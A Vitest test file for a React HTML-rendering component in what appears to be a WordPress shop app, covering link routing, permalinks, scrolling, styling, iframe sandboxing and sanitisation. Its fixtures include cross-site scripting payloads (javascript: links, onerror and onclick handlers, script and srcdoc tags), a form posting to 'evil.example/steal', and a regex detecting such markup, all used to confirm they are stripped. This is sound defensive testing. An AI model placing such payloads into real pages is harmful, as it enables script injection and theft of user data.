import { describe, expect, it, vi } from 'vitest';
import { render, screen } from '@testing-library/react';
import userEvent from '@testing-library/user-event';
import type { ReactNode } from 'react';
import { NavigatorContext } from '../ui/context/navigator_context';
import { MemoryLauncher } from '../platform/launcher/memory';
import { NavigatorStore } from '../store/navigator/navigator_store';
import type { ScreenSpec } from '../store/navigator/routes';
import type { HtmlExtension } from './html_extensions';
import { HtmlPageAddress, OrvaneHtml } from './orvane_html';
import { defaultWebViewEnvironment, WebViewEnvironmentContext } from './orvane_webview';

const SITE = 'https://shop.example';

type Permalinks = Readonly<Record<string, { kind: 'post' | 'page'; id: number }>>;

function renderHtml(ui: ReactNode, permalinks: Permalinks = {}) {
  const launcher = new MemoryLauncher();
  const navigator = new NavigatorStore<ScreenSpec>((name, args) => ({
    name,
    arguments: args,
    page: { screen: name, props: {} },
  }));
  render(
    <NavigatorContext.Provider value={navigator}>
      <WebViewEnvironmentContext.Provider
        value={{
          ...defaultWebViewEnvironment,
          launcher,
          siteUrl: () => SITE,
          resolvePermalink: (slug) =>
            slug === 'down'
              ? Promise.reject(new Error('offline'))
              : Promise.resolve(permalinks[slug] ?? null),
        }}
      >
        {ui}
      </WebViewEnvironmentContext.Provider>
    </NavigatorContext.Provider>,
  );
  const pushed = () => navigator.entries.map((e) => ({ name: e.name, arguments: e.arguments }));
  return { launcher, pushed };
}

describe('OrvaneHtml links', () => {
  it.each([
    { name: 'https', href: 'https://other.example/a', opened: ['https://other.example/a'] },
    { name: 'mailto', href: 'mailto:help@shop.example', opened: ['mailto:help@shop.example'] },
    { name: 'a fragment', href: '#frag', opened: [] },
    { name: 'a relative path', href: '/about', opened: [] },
    { name: 'javascript', href: 'javascript:alert(1)', opened: [] },
  ])('a tapped $name link', async ({ href, opened }) => {
    const { launcher, pushed } = renderHtml(<OrvaneHtml html={`<p><a href="${href}">go</a></p>`} />);
    await userEvent.click(screen.getByText('go'));
    expect(launcher.opened).toEqual(opened);
    expect(pushed()).toEqual([]);
  });

  it.each([
    { name: 'a plain post link', href: `${SITE}/?p=42`, pushed: [{ name: '/post/42' }], opened: [] },
    {
      name: 'a plain page link',
      href: `${SITE}/?page_id=7`,
      pushed: [{ name: '/page', arguments: { id: 7 } }],
      opened: [],
    },
    { name: "a post's permalink", href: `${SITE}/glaze/`, pushed: [{ name: '/post/12' }], opened: [] },
    {
      name: "a page's permalink",
      href: `${SITE}/about-us/`,
      pushed: [{ name: '/page', arguments: { id: 3 } }],
      opened: [],
    },
    {
      name: 'a permalink the site knows as neither',
      href: `${SITE}/category/news/`,
      pushed: [],
      opened: [`${SITE}/category/news/`],
    },
    {
      name: 'a permalink while the site cannot answer',
      href: `${SITE}/down/`,
      pushed: [],
      opened: [`${SITE}/down/`],
    },
    {
      name: "the site's uploaded file",
      href: `${SITE}/wp-content/uploads/a.pdf`,
      pushed: [],
      opened: [`${SITE}/wp-content/uploads/a.pdf`],
    },
  ])('opens $name of the site in the app where it can', async ({ href, pushed: expected, opened }) => {
    const { launcher, pushed } = renderHtml(<OrvaneHtml html={`<p><a href="${href}">go</a></p>`} />, {
      glaze: { kind: 'post', id: 12 },
      'about-us': { kind: 'page', id: 3 },
    });
    await userEvent.click(screen.getByText('go'));
    await vi.waitFor(() => expect(pushed().length + launcher.opened.length).toBe(1));
    expect(pushed()).toEqual(expected.map((e) => ({ arguments: undefined, ...e })));
    expect(launcher.opened).toEqual(opened);
  });

  it("opens a link to the site's post in text someone wrote as a plain link", async () => {
    const { launcher, pushed } = renderHtml(
      <OrvaneHtml plain html={`<p><a href="${SITE}/?p=42">go</a></p>`} />,
    );
    await userEvent.click(screen.getByText('go'));
    expect(launcher.opened).toEqual([`${SITE}/?p=42`]);
    expect(pushed()).toEqual([]);
  });

  it('scrolls a post to the heading its contents link names, and a back-link back to its note mark', async () => {
    const post = `${SITE}/how-we-fire-a-kiln/`;
    const scrolled: string[] = [];
    // jsdom lays nothing out and has no scrolling of its own: the call is what is checked.
    Object.defineProperty(Element.prototype, 'scrollIntoView', {
      configurable: true,
      value(this: Element) {
        scrolled.push(this.id);
      },
    });
    const { launcher } = renderHtml(
      <HtmlPageAddress.Provider value={post}>
        <OrvaneHtml
          html={
            '<ul><li><a href="#step-2">Step two</a></li><li><a href="https://example.org/guide#step-2">Guide</a></li></ul>' +
            `<h2 id="step-2">Loading the kiln</h2><p>Stack it<sup><a href="${post}#fn1" id="ref1">1</a></sup>.</p>` +
            '<ol><li id="fn1">Shelves first. <a href="#ref1">↩</a></li></ol>'
          }
        />
      </HtmlPageAddress.Provider>,
    );
    await userEvent.click(screen.getByText('Step two'));
    expect(document.activeElement).toBe(screen.getByRole('heading', { name: 'Loading the kiln' }));
    await userEvent.click(screen.getByText('1'));
    await userEvent.click(screen.getByText('↩'));
    expect(scrolled).toEqual(['step-2', 'fn1', 'ref1']);
    await userEvent.click(screen.getByText('Guide'));
    expect(launcher.opened).toEqual(['https://example.org/guide#step-2']);
    Reflect.deleteProperty(Element.prototype, 'scrollIntoView');
  });

  it('opens a selector link of text someone wrote outside the app, never in its own web view', async () => {
    const { launcher, pushed } = renderHtml(
      <OrvaneHtml html={`<a href="${SITE}/wp-content/uploads/x.html" data-id-selector="#a">see</a>`} plain />,
    );
    await userEvent.click(screen.getByText('see'));
    expect(pushed()).toEqual([]);
    expect(launcher.opened).toEqual([`${SITE}/wp-content/uploads/x.html`]);
  });

  it('treats a tapped image-map area as a link: a script address opens nothing', async () => {
    const { launcher } = renderHtml(
      <OrvaneHtml
        html={
          '<map name="m"><area href="https://other.example/a" alt="web" shape="rect" coords="0,0,9,9">' +
          '<area href="javascript:window.hit=1" alt="script" shape="rect" coords="9,9,19,19"></map>'
        }
      />,
    );
    await userEvent.click(screen.getByAltText('script'));
    await userEvent.click(screen.getByAltText('web'));
    expect(launcher.opened).toEqual(['https://other.example/a']);
  });

  it.each([
    // Site content draws no field it cannot act on; text someone wrote keeps its fields, inert.
    { name: 'site content', ui: (html: string) => <OrvaneHtml html={html} />, fields: 0 },
    { name: 'text someone wrote', ui: (html: string) => <OrvaneHtml html={html} plain />, fields: 1 },
  ])('never draws a form of $name, which would post the app window away', ({ ui, fields }) => {
    renderHtml(
      ui(
        '<form action="https://evil.example/steal" target="_top"><input name="q" aria-label="q"><button>Go</button></form>',
      ),
    );
    expect(screen.queryAllByRole('textbox', { name: 'q' })).toHaveLength(fields);
    expect(document.querySelector('form')).toBeNull();
  });

  it('opens a selector link of the site in "/web_view" with the address and the link text only', async () => {
    const { launcher, pushed } = renderHtml(
      <OrvaneHtml
        html={`<a href="${SITE}/size-guide?lang=en" data-id-selector="#size-chart" name="evil" url="https://evil.example" data-x="1">Size <b>guide</b></a>`}
      />,
    );
    await userEvent.click(screen.getByText('guide'));
    expect(launcher.opened).toEqual([]);
    expect(pushed()).toEqual([
      {
        name: '/web_view',
        arguments: {
          url: `${SITE}/size-guide?lang=en&loomwork-css=true&id-selector=%23size-chart`,
          name: 'Size guide',
        },
      },
    ]);
  });
});

describe('OrvaneHtml drawing', () => {
  it('gives paragraphs the base style, replaced whole by a caller entry of the same tag', () => {
    renderHtml(
      <>
        <OrvaneHtml html="<p>base</p><div>block</div>" />
        <OrvaneHtml html="<p>mine</p><div>block two</div>" style={{ p: { color: 'rgb(255, 0, 0)' } }} />
      </>,
    );
    expect(screen.getByText('base')).toHaveStyle({ fontSize: '16px', lineHeight: '1.8' });
    const mine = screen.getByText('mine');
    expect(mine).toHaveStyle({ color: 'rgb(255, 0, 0)' });
    expect(mine.style.fontSize).toBe('');
    expect(screen.getByText('block two')).toHaveStyle({ fontSize: '16px' });
  });

  it('lets a caller extension draw what it accepts before the shared set', () => {
    const mine: HtmlExtension = {
      name: 'mine',
      matches: (element) => element.name === 'audio',
      build: () => <span>my audio</span>,
    };
    renderHtml(
      <OrvaneHtml html='<audio><source src="https://x.example/a.mp3"></audio>' extensions={[mine]} />,
    );
    expect(screen.getByText('my audio')).toBeInTheDocument();
    expect(screen.queryByTestId('orvane-audio')).toBeNull();
  });

  it.each([
    { name: 'the site itself', src: `${SITE}/wp-content/probe.html` },
    { name: 'another host', src: 'https://player.example/embed/1' },
  ])('frames a page of $name sandboxed, never with the app origin or its login', async ({ src }) => {
    render(
      <WebViewEnvironmentContext.Provider
        value={{
          ...defaultWebViewEnvironment,
          siteUrl: () => SITE,
          appOrigin: () => SITE,
          setUserCookie: () => Promise.reject(new Error('a server frame never gets the login')),
        }}
      >
        <OrvaneHtml
          html={`<p>before</p><iframe src="${src}" sandbox="allow-same-origin allow-scripts"></iframe>`}
        />
      </WebViewEnvironmentContext.Provider>,
    );
    const frame = await screen.findByTestId('web-view-frame');
    expect(frame).toHaveAttribute('src', src);
    expect(frame.getAttribute('sandbox')).toBe('allow-scripts allow-forms allow-popups');
  });

  it('keeps no script, handler, style or script frame of hostile HTML', () => {
    renderHtml(
      <OrvaneHtml
        html={
          '<p onclick="alert(1)" style="background:url(https://t.example/p)">text</p>' +
          '<script>window.hacked=1</script><img src="x" onerror="alert(2)">' +
          '<svg><script>alert(3)</script><circle r="2"/></svg>' +
          '<iframe src="javascript:alert(4)"></iframe><iframe srcdoc="<script>alert(5)</script>"></iframe>' +
          '<a href="https://a.example" onmouseover="alert(6)">a</a><table><tr><td>cell</td></tr></table>'
        }
      />,
    );
    const html = document.body.innerHTML;
    expect(html).not.toMatch(/<script|onerror|onclick|onmouseover|url\(|srcdoc|javascript:/i);
    expect(screen.getByText('text')).toBeInTheDocument();
    expect(screen.getByText('cell')).toBeInTheDocument();
    expect(document.querySelector('circle')).not.toBeNull();
  });
});
